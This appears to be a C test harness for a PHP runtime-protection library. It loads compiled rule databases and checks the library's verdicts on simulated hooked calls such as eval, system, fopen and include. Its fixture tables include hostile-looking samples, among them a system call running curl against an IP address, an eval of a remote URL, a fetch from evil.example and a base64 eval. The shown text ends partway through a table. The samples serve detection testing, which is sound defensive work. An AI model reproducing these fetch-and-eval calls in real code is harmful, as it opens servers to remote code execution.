/*
 * zelt_host_check: the library used as a PHP host uses it, from a plain C program linked
 * against the shared library.
 *
 *   zelt_host_check legacy ZELT_RULES SOURCE.json [call]
 *   zelt_host_check combined ZELT_RULES SOURCE.json [call]
 *
 * In a private temporary directory it has the rules tool compile the rule source into the
 * database directory (ZELT_RULES compile SOURCE.json -o DIR), then loads it, learns
 * the hooked functions by walking them, and runs a few requests. Each request captures its
 * request variables, makes its script current and, for every hooked call, fills the parameter
 * store, runs the checks the host runs for the call and logs it; then it asks the file
 * questions. Every answer is compared with what the description was written to give (the
 * tables below). At the end everything is released and the directory removed.
 *
 * legacy:   SOURCE gives a legacy database. A call takes its function info, runs the
 *           parameter check and the chain check on the flow of the request so far, and asks
 *           the read-only-open question.
 * combined: SOURCE gives a combined database, written as ".rules.v2", with the files the
 *           combined database uses too (rules whitelist, per-script rules) and a legacy
 *           database that must stay unused. A
 *           request first runs the request-initialisation check; a call adds its code to the
 *           library's flow buffer and runs the combined check on the function's rule record.
 *
 * call:     each hooked call is one zelt_check_call on the handle taken for its name after the
 *           load, instead of the host's own steps; the answers expected are the same. The flow
 *           is the library's flow buffer (on a legacy set with a repeat gap of 0, which adds
 *           every code as the host's own flow does).
 *
 * Exit status: 0 every answer as expected, 1 some answer differs, 2 usage or set-up failure.
 */
#define _XOPEN_SOURCE 700

#include <errno.h>
#include <fcntl.h>
#include <ftw.h>
#include <stdarg.h>
#include <stdint.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/stat.h>
#include <sys/types.h>
#include <sys/wait.h>
#include <unistd.h>

#include "zelt/zelt.h"

/* ============================================================================================
 * Checking
 * ============================================================================================ */

static int failures = 0;

/* 1: every hooked call goes through zelt_check_call. */
static int use_call_api = 0;

static void fail(const char *context, const char *format, ...) {
  va_list args;
  va_start(args, format);
  fprintf(stderr, "FAIL [%s] ", context);
  vfprintf(stderr, format, args);
  fputc('\n', stderr);
  va_end(args);
  ++failures;
}

static void expect_int(const char *context, const char *what, long long got, long long want) {
  if (got != want) fail(context, "%s: %lld, expected %lld", what, got, want);
}

static void expect_text(const char *context, const char *what, const char *got,
                        const char *want) {
  if (got == NULL || strcmp(got, want) != 0) {
    fail(context, "%s: \"%s\", expected \"%s\"", what, got != NULL ? got : "(null)", want);
  }
}

/* want NULL: got must be NULL too. */
static void expect_text_or_null(const char *context, const char *what, const char *got,
                                const char *want) {
  if (want == NULL) {
    if (got != NULL) fail(context, "%s: \"%s\", expected none", what, got);
    return;
  }
  expect_text(context, what, got, want);
}

static void remove_run_directory(void);

/* Set-up failures end the run at once, removing what was made. */
static void die(const char *what) {
  fprintf(stderr, "zelt_host_check: %s: %s\n", what, strerror(errno));
  remove_run_directory();
  exit(2);
}

/* ============================================================================================
 * The directory of the run
 * ============================================================================================ */

#define PATH_SIZE 4096

static char root_dir[PATH_SIZE];  /* the private temporary directory */
static char db_dir[PATH_SIZE];    /* the installed base directory */
static char site_dir[PATH_SIZE];  /* the PHP site: scripts and files named by calls */
static char marks_dir[PATH_SIZE]; /* the danger marks */
static char log_prefix[PATH_SIZE];

/* dir + "/" + name into out. */
static void join(char *out, const char *dir, const char *name) {
  if (snprintf(out, PATH_SIZE, "%s/%s", dir, name) >= PATH_SIZE) {
    errno = ENAMETOOLONG;
    die(name);
  }
}

/* A name of the tables: "@/x" is x in the site directory, anything else is used as it is. */
static const char *site_path(const char *name, char *buffer) {
  if (strncmp(name, "@/", 2) != 0) return name;
  join(buffer, site_dir, name + 2);
  return buffer;
}

static void write_file(const char *path, const char *content) {
  FILE *f = fopen(path, "w");
  if (f == NULL) die(path);
  fputs(content, f);
  if (fclose(f) != 0) die(path);
}

static void make_dir(const char *path) {
  if (mkdir(path, 0700) != 0) die(path);
}

/* Marks the file at path (absolute) as dangerous: an entry named by the SHA-256 of the path. */
static void mark(const char *path) {
  char name[65];
  char entry[PATH_SIZE];
  zelt_make_sha256_ex(path, strlen(path), name);
  name[64] = '\0';
  join(entry, marks_dir, name);
  write_file(entry, "");
}

static int remove_entry(const char *path, const struct stat *st, int type, struct FTW *ftw) {
  (void)st;
  (void)type;
  (void)ftw;
  return remove(path);
}

/* Runs the rules tool: compile SOURCE into db_dir. */
static void run_compile(const char *tool, const char *source) {
  const pid_t pid = fork();
  if (pid < 0) die("fork");
  if (pid == 0) {
    execl(tool, tool, "compile", source, "-o", db_dir, (char *)NULL);
    _exit(127);
  }
  int status = 0;
  if (waitpid(pid, &status, 0) != pid || !WIFEXITED(status) || WEXITSTATUS(status) != 0) {
    fprintf(stderr, "zelt_host_check: %s compile %s -o %s failed\n", tool, source, db_dir);
    remove_run_directory();
    exit(2);
  }
}

/* The temporary directory with the site, its danger marks and an empty base directory. */
static void set_up(void) {
  const char *tmp = getenv("TMPDIR");
  char template_dir[PATH_SIZE];
  if (snprintf(template_dir, sizeof template_dir, "%s/zelt-host-XXXXXX",
               tmp != NULL && tmp[0] != '\0' ? tmp : "/tmp") >= (int)sizeof template_dir) {
    errno = ENAMETOOLONG;
    die("TMPDIR");
  }
  if (mkdtemp(template_dir) == NULL) die("mkdtemp");
  memcpy(root_dir, template_dir, sizeof root_dir);
  join(db_dir, root_dir, "db");
  join(site_dir, root_dir, "site");
  join(marks_dir, root_dir, "marks");
  join(log_prefix, root_dir, "zelt-debug");
  make_dir(db_dir);
  make_dir(site_dir);
  make_dir(marks_dir);
  char path[PATH_SIZE];
  join(path, site_dir, "inc");
  make_dir(path);
  join(path, site_dir, "data.txt");
  write_file(path, "some data\n");
  join(path, site_dir, "empty.txt");
  write_file(path, "");
  join(path, site_dir, "inc/evil.php");
  mark(path);
  join(path, site_dir, "inc/index.php");
  mark(path);
}

/* After the compilation: the lock file of the installed layout, and a working directory that holds
 * none of the relative names the checks examine when they do not resolve. */
static void finish_set_up(void) {
  char lock[PATH_SIZE];
  join(lock, db_dir, ".zelt-lock");
  write_file(lock, "");
  if (chdir(root_dir) != 0) die(root_dir);
}

static void remove_run_directory(void) {
  if (root_dir[0] == '\0') return;
  if (chdir("/") != 0 || nftw(root_dir, remove_entry, 16, FTW_DEPTH | FTW_PHYS) != 0) {
    fprintf(stderr, "zelt_host_check: cannot remove %s\n", root_dir);
  }
  root_dir[0] = '\0';
}

/* ============================================================================================
 * The debug log
 * ============================================================================================ */

#define MAX_LOG_LINES 64
#define LOG_LINE_SIZE 512

static char expected_log[MAX_LOG_LINES][LOG_LINE_SIZE];
static int expected_log_lines = 0;

static void expect_log_line(const char *format, ...) {
  if (expected_log_lines == MAX_LOG_LINES) {
    fail("log", "more lines than the host keeps");
    return;
  }
  va_list args;
  va_start(args, format);
  vsnprintf(expected_log[expected_log_lines++], LOG_LINE_SIZE, format, args);
  va_end(args);
}

/* Every line of the log is a stamp "[seconds.milliseconds] " and the expected text. */
static void check_log(void) {
  char path[PATH_SIZE + 16];
  snprintf(path, sizeof path, "%s.%d", log_prefix, (int)getpid());
  FILE *f = fopen(path, "r");
  if (f == NULL) {
    fail("log", "%s cannot be read", path);
    return;
  }
  char line[LOG_LINE_SIZE + 64];
  int n = 0;
  while (fgets(line, sizeof line, f) != NULL) {
    line[strcspn(line, "\n")] = '\0';
    long long seconds = 0;
    long long milliseconds = 0;
    int body = 0;
    if (sscanf(line, "[%lld.%lld] %n", &seconds, &milliseconds, &body) != 2 || body == 0 ||
        milliseconds < 0 || milliseconds > 999) {
      fail("log", "line %d has no stamp: %s", n + 1, line);
    } else if (n >= expected_log_lines) {
      fail("log", "unexpected line %d: %s", n + 1, line);
    } else {
      expect_text("log", "line", line + body, expected_log[n]);
    }
    ++n;
  }
  fclose(f);
  expect_int("log", "lines", n, expected_log_lines);
}

/* ============================================================================================
 * Tables shared by both halves
 * ============================================================================================ */

#define MAX_PARAMS 4
#define MAX_CALLS 8
#define MAX_ITEMS 6
#define MAX_REQUESTS 4

/* A verdict as a chain_result reports it. */
struct verdict {
  int result;
  int recognizer;
  int chain_id;
  int category;
  const char *text; /* NULL: no rule text */
};

struct file_answer {
  const char *path;
  int null_size; /* zelt_check_null_file_size */
  int marked;    /* zelt_precheck_params_for_inclusion_rinit */
};

struct fp_answer {
  const char *text;
  int fallback;
  int expected;
};

/* What a request is and the file questions asked at its end. */
struct request_context {
  const char *name;
  const char *script;
  int from_environment; /* 1: capture from the environment; 0: the host appends the values */
  const char *variables[MAX_ITEMS];
  struct file_answer files[MAX_ITEMS];
  struct fp_answer fps[MAX_ITEMS];
  uint32_t whitelisted[MAX_ITEMS];     /* up to the first 0 */
  uint32_t not_whitelisted[MAX_ITEMS]; /* up to the first 0 */
};

/* The request variables a PHP server provides, which the library captures. */
static const char *const request_variable_names[] = {
    "HTTP_HOST",        "SCRIPT_URI",         "SERVER_NAME",        "SERVER_PORT",
    "REMOTE_ADDR",      "SCRIPT_NAME",        "REQUEST_URI",        "QUERY_STRING",
    "DOCUMENT_ROOT",    "REQUEST_SCHEME",     "REQUEST_METHOD",     "PHPE_SCRIPT_URI",
    "HTTP_TEST_SUITE",  "SCRIPT_FILENAME",    "PHPE_REQUEST_URI",   "PHPE_SERVER_NAME",
    "HTTP_JENKINS_JOB", "PHPE_DOCUMENT_ROOT", "HTTP_REPEATER_HASH", "PHPE_REQUEST_METHOD",
    "PHPE_REQUEST_SCHEME",
};

/* ============================================================================================
 * The host's steps shared by both halves
 * ============================================================================================ */

static size_t count_items(const char *const *items, size_t max) {
  size_t n = 0;
  while (n < max && items[n] != NULL) ++n;
  return n;
}

static void expect_verdict(const char *context, const chain_result *got,
                           const struct verdict *want) {
  expect_int(context, "result", got->result, want->result);
  expect_int(context, "recognizer", got->recognizer, want->recognizer);
  expect_int(context, "chain id", got->chain_id, want->chain_id);
  expect_int(context, "category", got->chain_category, want->category);
  expect_int(context, "aux code", got->aux_code, 0);
  expect_text_or_null(context, "rule text", got->rule_text, want->text);
  static const char *const recognizer_names[] = {
      NULL, NULL, "Log recognizer", NULL, "Common recognizer", "Internal recognizer"};
  const int r = want->recognizer;
  expect_text_or_null(context, "recognizer name", got->recognizer_name,
                      r >= 0 && r <= 5 ? recognizer_names[r] : NULL);
}

/* The request variables: from the environment the server set up, or appended by the host. */
static void capture_request_variables(const struct request_context *r) {
  const size_t n = count_items(r->variables, MAX_ITEMS);
  for (size_t i = 0; i < sizeof request_variable_names / sizeof request_variable_names[0]; ++i) {
    unsetenv(request_variable_names[i]);
  }
  if (r->from_environment) {
    for (size_t i = 0; i < n; ++i) {
      char name[64];
      const char *equals = strchr(r->variables[i], '=');
      snprintf(name, sizeof name, "%.*s", (int)(equals - r->variables[i]), r->variables[i]);
      if (setenv(name, equals + 1, 1) != 0) die("setenv");
    }
    zelt_init_global_server();
  } else {
    zelt_init_global_server_no_env();
    for (size_t i = 0; i < n; ++i) zelt_add_value_to_global_server(r->variables[i], 1024);
  }
  const param_list *list = zelt_get_global_server();
  expect_int(r->name, "captured variables", list->count, (long long)n);
  expect_int(r->name, "capture failed", list->failed, 0);
  const param_node *node = list->head;
  for (size_t i = 0; i < n && node != NULL; ++i, node = node->next) {
    expect_text(r->name, "captured variable", node->value, r->variables[i]);
    expect_int(r->name, "position", node->position, (long long)i + 1);
  }
}

/* The script names the host hands over, one buffer per request, as an interpreter keeps the
 * compiled script's name. */
static char script_names[MAX_REQUESTS][PATH_SIZE];

static void make_script_current(int index, const struct request_context *r) {
  char buffer[PATH_SIZE];
  const char *name = site_path(r->script, buffer);
  if (snprintf(script_names[index], PATH_SIZE, "%s", name) >= PATH_SIZE) {
    errno = ENAMETOOLONG;
    die(name);
  }
  zelt_set_cur_php_fname(script_names[index], NULL, 1);
  expect_text(r->name, "current script", zelt_get_cur_php_fname(), script_names[index]);
}

/* Fills the parameter store with the call's parameters; logged receives the line the debug log
 * shows for them. */
static void store_parameters(const char *context, const char *function,
                             const char *const *params, char *logged) {
  size_t used = (size_t)snprintf(logged, LOG_LINE_SIZE, "FUNC PARAMS %s:", function);
  zelt_free_func_params_new();
  const size_t n = count_items(params, MAX_PARAMS);
  for (size_t i = 0; i < n; ++i) {
    char buffer[PATH_SIZE];
    const char *value = site_path(params[i], buffer);
    expect_int(context, "parameter stored", zelt_add_func_param_new(value, strlen(value)), 0);
    if (used < LOG_LINE_SIZE) {
      used += (size_t)snprintf(logged + used, LOG_LINE_SIZE - used, "%s,", value);
    }
  }
  expect_int(context, "parameters", zelt_get_params_new_numb(), (long long)n);
}

/* The debug log of one call: its parameters, then its flow and verdict. */
static void log_call(const char *function, const char *logged, const char *flow,
                     const chain_result *got, const struct verdict *want) {
  zelt_print_params_new(function, log_prefix);
  if (zelt_get_params_new_numb() > 0) expect_log_line("%s", logged);
  zelt_write_debug_log(log_prefix, 1, "%s flow %s verdict %d/%d/%d", function, flow, got->result,
                       got->recognizer, got->chain_id);
  expect_log_line("%s flow %s verdict %d/%d/%d", function, flow, want->result, want->recognizer,
                  want->chain_id);
}

static void ask_file_questions(const struct request_context *r) {
  for (size_t i = 0; i < MAX_ITEMS && r->files[i].path != NULL; ++i) {
    char buffer[PATH_SIZE];
    const char *path = site_path(r->files[i].path, buffer);
    char context[PATH_SIZE + 64];
    snprintf(context, sizeof context, "%s: %s", r->name, path);
    expect_int(context, "empty or missing", zelt_check_null_file_size(path), r->files[i].null_size);
    expect_int(context, "danger-marked inclusion", zelt_precheck_params_for_inclusion_rinit(path),
               r->files[i].marked);
  }
  for (size_t i = 0; i < MAX_ITEMS && r->fps[i].text != NULL; ++i) {
    const struct fp_answer *fp = &r->fps[i];
    char context[128];
    snprintf(context, sizeof context, "%s: false positive %s/%d", r->name, fp->text, fp->fallback);
    expect_int(context, "answer", zelt_check_fp(fp->text, (int)strlen(fp->text), fp->fallback),
               fp->expected);
  }
  for (size_t i = 0; i < MAX_ITEMS && r->whitelisted[i] != 0; ++i) {
    expect_int(r->name, "whitelisted", zelt_is_file_white_listed(r->whitelisted[i]), 1);
  }
  for (size_t i = 0; i < MAX_ITEMS && r->not_whitelisted[i] != 0; ++i) {
    expect_int(r->name, "not whitelisted", zelt_is_file_white_listed(r->not_whitelisted[i]), 0);
  }
}

static void end_request(const struct request_context *r) {
  ask_file_questions(r);
  zelt_clean_global_server();
  expect_int(r->name, "variables after the request", zelt_get_global_server()->count, 0);
  zelt_free_cur_php_fname();
}

/* ---- the function walk ---------------------------------------------------------------------- */

/* What one walk reported, in order. The walk callback takes no context of the caller's, so the
 * host keeps its hook table in static storage. */
#define MAX_HOOKS 16

static struct hook {
  const char *name;
  char info[3]; /* the bytes of the reported func_info, or the info made from the rule */
  int has_info;
  int in_dict;
  int in_extra;
  const pd_function_rule *rule;
} hooks[MAX_HOOKS];
static int hook_count = 0;
static int hook_overflow = 0;

static int record_hook(const char *name, const func_info *info, int in_dict, int in_extra,
                       const pd_function_rule *rule) {
  if (hook_count == MAX_HOOKS) {
    hook_overflow = 1;
    return 0;
  }
  struct hook *h = &hooks[hook_count++];
  h->name = name;
  h->has_info = info != NULL;
  if (info != NULL) {
    h->info[0] = info->call_code;
    h->info[1] = info->marker;
    h->info[2] = info->param_check;
  } else if (rule != NULL) {
    zelt_pd_database_make_info(rule, h->info);
  } else {
    memset(h->info, 0, sizeof h->info);
  }
  h->in_dict = in_dict;
  h->in_extra = in_extra;
  h->rule = rule;
  return 0;
}

/* Walks the hooked functions into hooks; returns what zelt_func_foreach returned. */
static int walk_hooks(void) {
  hook_count = 0;
  hook_overflow = 0;
  const int walked = zelt_func_foreach(record_hook);
  if (hook_overflow) fail("walk", "more than %d functions reported", MAX_HOOKS);
  return walked;
}

/* The reported hook of name (a NULL name finds a rule without name), or NULL. */
static const struct hook *find_hook(const char *name) {
  for (int i = 0; i < hook_count; ++i) {
    const char *n = hooks[i].name;
    if ((name == NULL && n == NULL) || (name != NULL && n != NULL && strcmp(n, name) == 0)) {
      return &hooks[i];
    }
  }
  return NULL;
}

/* The call handles, one per reported name, taken after the load as a host takes them. */
static const call_handle *call_handles[MAX_HOOKS];

static void take_call_handles(void) {
  for (int i = 0; i < hook_count; ++i) {
    call_handles[i] = hooks[i].name != NULL ? zelt_call_handle(hooks[i].name) : NULL;
    if (hooks[i].name != NULL && call_handles[i] == NULL) fail(hooks[i].name, "no call handle");
  }
}

static const call_handle *find_call_handle(const char *name) {
  const struct hook *h = find_hook(name);
  return h != NULL ? call_handles[h - hooks] : NULL;
}

/* The call's parameters as the host hands them to zelt_check_call; values point into buffers. */
struct call_arguments {
  char buffers[MAX_PARAMS][PATH_SIZE];
  const char *values[MAX_PARAMS];
  uint64_t lengths[MAX_PARAMS];
  int count;
};

static void make_arguments(const char *const *params, struct call_arguments *a) {
  a->count = (int)count_items(params, MAX_PARAMS);
  for (int i = 0; i < a->count; ++i) {
    a->values[i] = site_path(params[i], a->buffers[i]);
    a->lengths[i] = strlen(a->values[i]);
  }
}

/* One hooked call through zelt_check_call; *result receives the verdict's chain_result fields so
 * that the expectations of the host's own steps apply unchanged. */
static void check_through_call_api(const char *context, const char *function,
                                   const char *const *params, const char *script,
                                   const call_settings *settings, chain_result *result,
                                   int *open_read, char *code) {
  struct call_arguments a;
  make_arguments(params, &a);
  call_verdict v;
  memset(&v, 0x5A, sizeof v); /* filled whole by the call */
  const int returned =
      zelt_check_call(find_call_handle(function), a.values, a.lengths, a.count, script, settings,
                      &v);
  expect_int(context, "returned result", returned, v.result);
  expect_int(context, "action", v.action,
             v.recognizer == RECOGNIZER_INTERNAL ? 0 : settings->action);
  expect_int(context, "parameters stored", zelt_get_params_new_numb(), a.count);
  expect_text(context, "current script", zelt_get_cur_php_fname(), script);
  memset(result, 0, sizeof *result);
  result->result = v.result;
  result->recognizer = v.recognizer;
  result->chain_id = v.chain_id;
  result->chain_category = v.chain_category;
  result->rule_text = v.rule_text;
  result->recognizer_name = v.recognizer_name;
  *open_read = v.open_read;
  *code = v.code;
}

static void expect_info(const char *context, const char *got, const char want[3]) {
  if (memcmp(got, want, 3) != 0) {
    fail(context, "info %02x %02x %02x, expected %02x %02x %02x", (unsigned char)got[0],
         (unsigned char)got[1], (unsigned char)got[2], (unsigned char)want[0],
         (unsigned char)want[1], (unsigned char)want[2]);
  }
}

/* ============================================================================================
 * Legacy half: what the database was written to give
 * ============================================================================================ */

/* The hooked functions of func_dict with their info, and names that are not hooked. */
static const struct legacy_hooked {
  const char *name;
  const char info[4];
  int flags;
} legacy_hooked[] = {
    {"eval", "e+4", 4},   {"file_get_contents", "f 2", 2}, {"fopen", "o 0", 0},
    {"include", "i 0", 0}, {"system", "s+6", 6},
};
static const char *const legacy_extra_only[] = {"assert"}; /* in func_dict_extra alone */
static const char *const legacy_unhooked[] = {"strlen", "assert", "EVAL"};

/* One hooked call and what it must give. */
struct legacy_call {
  const char *function;
  const char *params[MAX_PARAMS]; /* up to the first NULL */
  int group_key;
  char code;  /* the call code after the parameter check: upper-case for a detection */
  int rce;    /* RCE-logger mode after the parameter check */
  struct verdict verdict;
  int open_read;
};

struct legacy_request {
  struct request_context context;
  struct legacy_call calls[MAX_CALLS];
};

static const struct legacy_request legacy_requests[] = {
    {
        {
            "index",
            "@/index.php",
            1,
            {"HTTP_HOST=site.example", "REQUEST_URI=/index.php?q=1", "QUERY_STRING=q=1"},
            {
                {"data.txt", 0, 0},
                {"empty.txt", 1, 0},
                {"missing.txt", 1, 0},
                {"@/data.txt", 0, 0},
                {"@/inc/evil.php", 1, 1},
                {"@/inc/index.php", 1, 0}, /* marked, but an index.php is never reported */
            },
            {{"tmp_12", 1, 1}, {"tmp_12", 0, 0}, {"plugin.zip", 0, 0}},
            {0},
            {10003, 90001},
        },
        {
            /* evil.example is in the domain map */
            {"file_get_contents", {"http://www.evil.example/p.txt"}, -1, 'F', 0, {0}, 0},
            /* a marked parameter pattern: the eval group's rule gives the internal recognizer */
            {"eval", {"base64_decode('ZWNobyAx');"}, 101, 'E', 1,
             {1, 5, 10001, 1, "download then eval"}, 0},
            {"fopen", {"@/data.txt", "r"}, -1, 'o', 0, {1, 4, 90001, 1, "file opened"}, 1},
            {"fopen", {"@/data.txt", "w"}, -1, 'o', 0, {1, 4, 90001, 1, "file opened"}, 0},
            /* chain identifiers from 120000 on are the internal recognizer's */
            {"system", {"ls"}, -1, 's', 0, {1, 5, 120001, 0, "shell command"}, 0},
        },
    },
    {
        {
            "whitelisted script",
            "/var/www/site/wl.php",
            0,
            {"HTTP_HOST=wl.example", "REQUEST_METHOD=POST"},
            {{"data.txt", 1, 0}, {"@/data.txt", 0, 0}},
            {{"tmp_1", 1, 1}},
            {10003},
            {90001, 80001},
        },
        {
            {"file_get_contents", {"notes.txt"}, -1, 'f', 0, {0}, 0},
            /* "second fetch" matches the flow but is whitelisted for this script */
            {"file_get_contents", {"notes.txt"}, -1, 'f', 0, {0}, 0},
            {"include", {"@/inc/evil.php"}, -1, 'i', 0,
             {1, 4, 80001, 1, "inclusion of a danger-marked file"}, 0},
            {"system", {"curl http://10.1.2.3/x"}, -1, 's', 0,
             {1, 5, 120001, 0, "shell command"}, 0},
            {"eval", {"http://10.1.2.3/x"}, -1, 'E', 0, {0}, 0},
        },
    },
    {
        {
            "upload",
            "@/upload.php",
            1,
            {"SERVER_NAME=site.example", "REQUEST_METHOD=GET"},
            {{"data.txt", 0, 0}, {"empty.txt", 1, 0}},
            {{"plugin.zip", 0, 1}, {"plugin.tar", 0, 0}, {"tmp_12", 1, 0}},
            {0},
            {10003},
        },
        {
            {"include", {"@/inc/clean.php"}, -1, 'i', 0, {0}, 0},
            /* "file opened" matches, but its flow is a false positive of this script */
            {"fopen", {"@/empty.txt", "rb"}, -1, 'o', 0, {0}, 0},
            {"file_get_contents", {"http://10.0.0.1/a"}, -1, 'f', 0, {0}, 0},
            {"fopen", {"@/data.txt", "rb"}, -1, 'o', 0, {1, 4, 90001, 1, "file opened"}, 1},
        },
    },
};

/* ============================================================================================
 * Legacy half: the host's steps
 * ============================================================================================ */

/* The walk reports every func_dict name once with its info, then the names found only in
 * func_dict_extra, without info; the host's own lookups agree with it. */
static void check_legacy_hooks(void) {
  expect_int("walk", "combined walk", walk_hooks(), 0);
  const size_t dict = sizeof legacy_hooked / sizeof legacy_hooked[0];
  const size_t extra = sizeof legacy_extra_only / sizeof legacy_extra_only[0];
  expect_int("walk", "functions reported", hook_count, (long long)(dict + extra));
  for (int i = 0; i < hook_count; ++i) {
    const struct hook *h = &hooks[i];
    const char *name = h->name != NULL ? h->name : "(null)";
    if (h->rule != NULL) fail(name, "reported with a combined rule record");
    if (i > 0 && h->in_dict && !hooks[i - 1].in_dict) fail(name, "reported after the extra names");
    if (h->name != NULL && find_hook(h->name) != h) fail(name, "reported twice");
  }
  for (size_t i = 0; i < dict; ++i) {
    const struct legacy_hooked *want = &legacy_hooked[i];
    const struct hook *h = find_hook(want->name);
    if (h == NULL) {
      fail(want->name, "not reported by the walk");
      continue;
    }
    expect_int(want->name, "reported with info", h->has_info, 1);
    expect_int(want->name, "in func_dict", h->in_dict, 1);
    expect_int(want->name, "in func_dict_extra", h->in_extra, 0);
    expect_info(want->name, h->info, want->info);
    char info[3] = {0, 0, 0};
    if (zelt_is_function_hooked(want->name, info) != info) {
      fail(want->name, "not hooked");
      continue;
    }
    expect_info(want->name, info, want->info);
    expect_int(want->name, "parameter-check flags", zelt_get_params_flags(info), want->flags);
  }
  for (size_t i = 0; i < extra; ++i) {
    const struct hook *h = find_hook(legacy_extra_only[i]);
    if (h == NULL) {
      fail(legacy_extra_only[i], "not reported by the walk");
      continue;
    }
    expect_int(legacy_extra_only[i], "reported with info", h->has_info, 0);
    expect_int(legacy_extra_only[i], "in func_dict", h->in_dict, 0);
    expect_int(legacy_extra_only[i], "in func_dict_extra", h->in_extra, 1);
  }
  for (size_t i = 0; i < sizeof legacy_unhooked / sizeof legacy_unhooked[0]; ++i) {
    char info[3];
    if (zelt_is_function_hooked(legacy_unhooked[i], info) != NULL) {
      fail(legacy_unhooked[i], "hooked");
    }
  }
  expect_int("walk", "eval hooked", zelt_is_eval_in_func_list(), 1);
}

/* The flow of the request: call codes, newest first, each followed by '|'. */
static char legacy_flow[512];

static void add_to_legacy_flow(char code) {
  const size_t length = strlen(legacy_flow);
  if (length + 3 > sizeof legacy_flow) return;
  memmove(legacy_flow + 2, legacy_flow, length + 1);
  legacy_flow[0] = code;
  legacy_flow[1] = '|';
}

/* The same call through zelt_check_call, on the library's flow buffer. */
static void run_legacy_call_api(const char *context, int index, const struct legacy_call *c) {
  char logged[LOG_LINE_SIZE];
  store_parameters(context, c->function, c->params, logged);
  const call_settings settings = {0, 0, c->group_key, 1};
  chain_result result;
  int open_read = 0;
  char code = 0;
  check_through_call_api(context, c->function, c->params, script_names[index], &settings,
                         &result, &open_read, &code);
  expect_int(context, "call code", code, c->code);
  expect_int(context, "RCE-logger mode", zelt_is_rce_logger_log_mode(), c->rce);
  add_to_legacy_flow(c->code);
  expect_text(context, "flow", zelt_queue_buffer_string(), legacy_flow);
  expect_verdict(context, &result, &c->verdict);
  expect_int(context, "read-only open", open_read, c->open_read);
  log_call(c->function, logged, zelt_queue_buffer_string(), &result, &c->verdict);
}

static void run_legacy_call(const struct request_context *r, int index,
                            const struct legacy_call *c) {
  char context[128];
  snprintf(context, sizeof context, "%s: %s", r->name, c->function);
  if (use_call_api) {
    run_legacy_call_api(context, index, c);
    return;
  }
  char logged[LOG_LINE_SIZE];
  store_parameters(context, c->function, c->params, logged);

  /* Function info and parameter check. */
  char info[3];
  if (zelt_is_function_hooked(c->function, info) != info) {
    fail(context, "not hooked");
    return;
  }
  zelt_reset_logger_rce();
  zelt_param_check(info, NULL, zelt_get_params_flags(info));
  expect_int(context, "call code", info[0], c->code);
  expect_int(context, "RCE-logger mode", zelt_is_rce_logger_log_mode(), c->rce);

  /* Chain check on the request's flow, in a copy the check may change. */
  add_to_legacy_flow(info[0]);
  char checked[sizeof legacy_flow];
  memcpy(checked, legacy_flow, sizeof legacy_flow);
  chain_result result;
  zelt_check_chain(NULL, &result, 0, c->function, checked, strlen(checked), 0, c->group_key);
  expect_verdict(context, &result, &c->verdict);
  expect_int(context, "read-only open",
             zelt_check_open_read(c->function, NULL, result.recognizer, result.chain_id),
             c->open_read);

  log_call(c->function, logged, legacy_flow, &result, &c->verdict);
  zelt_free_func_params_new();
}

static void run_legacy_request(int index, const struct legacy_request *request) {
  const struct request_context *r = &request->context;
  capture_request_variables(r);
  make_script_current(index, r);
  legacy_flow[0] = '\0';
  zelt_queue_buffer_init(0);
  for (size_t i = 0; i < MAX_CALLS && request->calls[i].function != NULL; ++i) {
    run_legacy_call(r, index, &request->calls[i]);
  }
  end_request(r);
}

static void run_legacy(const char *tool, const char *source) {
  run_compile(tool, source);
  finish_set_up();

  expect_int("load", "base directory", zelt_set_opts_base_dir(db_dir), 0);
  expect_int("load", "global copy", zelt_make_global_copy(NULL), ZELT_COPY_LOADED);
  expect_int("load", "database version", zelt_get_database_version(), 0);
  zelt_set_malware_directory_config(marks_dir);

  check_legacy_hooks();
  take_call_handles();
  const int n = (int)(sizeof legacy_requests / sizeof legacy_requests[0]);
  for (int i = 0; i < n; ++i) run_legacy_request(i, &legacy_requests[i]);
}

/* ============================================================================================
 * Combined half: what the database was written to give
 * ============================================================================================ */

/* The walk's reports, in order: the mode rule, then the function rules. */
static const struct combined_hooked {
  const char *name;
  char info[3]; /* made by zelt_pd_database_make_info */
  int in_dict;
  int in_extra;
} combined_hooked[] = {
    {"fopen", {'o', 'd', '@'}, 1, 0},             /* flags 0x1008 */
    {"eval", {'e', 'd', '0'}, 1, 0},              /* flags 0x4 */
    {"file_get_contents", {'f', 'd', '@'}, 1, 0}, /* flags 0x8 */
    {"include", {'i', 'd', '@'}, 1, 0},           /* flags 0x4000 */
    {"system", {'s', 'd', '@'}, 1, 0},            /* flags 0x8 */
    {"assert", {0, 'd', '@'}, 0, 1},              /* no letter, flags 0x1 */
};

/* Unrelated operations are noted this often before a code is offered again. */
#define REPEAT_GAP 1

struct combined_call {
  const char *function;
  const char *params[MAX_PARAMS]; /* up to the first NULL */
  int anyops;                     /* unrelated operations noted before the call */
  int group_key;
  int log_mode;
  const char *flow;       /* the flow buffer the check is given */
  const char *flow_after; /* the flow buffer after the check */
  struct verdict verdict;
  int open_read;
};

struct combined_request {
  struct request_context context;
  int rinit_log_mode;
  struct verdict rinit;
  struct combined_call calls[MAX_CALLS];
};

/* The initial set holds 0x2 (fallback allowed) and 0x1000 (open mode). Chains that require any
 * of 0x7DE8 in word 0 (here 0x8: parameters scanned, 0x1000, 0x4000) upper-case the newest
 * code of the flow buffer. */
static const struct combined_request combined_requests[] = {
    {
        {
            "index",
            "/var/www/site/index.php",
            1,
            {"HTTP_HOST=site.example", "REQUEST_URI=/index.php?q=1"},
            {{"@/data.txt", 0, 0}, {"@/empty.txt", 1, 0}, {"@/inc/evil.php", 1, 1}},
            /* no legacy false-positive table is loaded with the combined database */
            {{"tmp_12", 1, 0}},
            {0},
            {10001, 6001},
        },
        0,
        {0},
        {
            /* parameter scanner: a remote URL */
            {"file_get_contents", {"http://evil.example/p.txt"}, 0, 0, 0, "f|", "f|",
             {1, 4, 20001, 0, "remote fetch"}, 0},
            /* flow scanner: eval after a fetch */
            {"eval", {"echo 1;"}, 0, 101, 0, "e|f|", "e|f|",
             {1, 4, 10001, 1, "download then eval"}, 0},
            /* the open mode "w" keeps 0x1000, which the chain requires */
            {"fopen", {"@/data.txt", "w"}, 0, 0, 0, "o|e|f|", "O|e|f|",
             {1, 4, 90001, 1, "text file opened for writing"}, 0},
            /* "rb" clears 0x1000: the next chain; the code differs from the upper-cased one */
            {"fopen", {"/etc/hosts", "rb"}, 0, 0, 0, "o|O|e|f|", "o|O|e|f|",
             {1, 4, 90002, 1, "system file opened"}, 1},
